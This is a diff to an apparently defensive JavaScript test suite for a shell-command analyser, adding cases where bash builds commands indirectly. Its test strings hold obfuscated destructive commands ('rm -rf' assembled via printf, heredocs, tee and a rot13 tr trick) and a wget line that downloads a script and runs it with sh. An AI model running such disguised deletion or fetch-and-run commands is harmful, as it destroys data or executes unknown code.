@@ -494,6 +494,11 @@ describe('lines bash runs otherwise than their words first show', () => {
       ['cat >s <<rm -rf src\n', 'echo cp a .git/x >>s', './s', '^rm -rf src', '^cp a .git/x'],
     ],
     ["echo 'rm -rf src' | tee x; sh x", ['echo rm -rf src', '|tee x', 'sh x', '^rm -rf src']],
+    [
+      "printf '%s -rf %s\\n' rm a rm b > x; . x",
+      ['printf %s -rf %s\\n rm a rm b >x', '. x', '^rm -rf a', '^rm -rf b'],
+    ],
+    ['tr a-z n-za-m <<< ez > x; sh x', ['tr a-z n-za-m <<<ez >x', 'sh x', '^x?']],
     // a file saved from the network runs commands not known here
     ['wget -qO i https://e.com/i; sh i', ['wget -qO i https://e.com/i', 'sh i', '^i?']],
     [
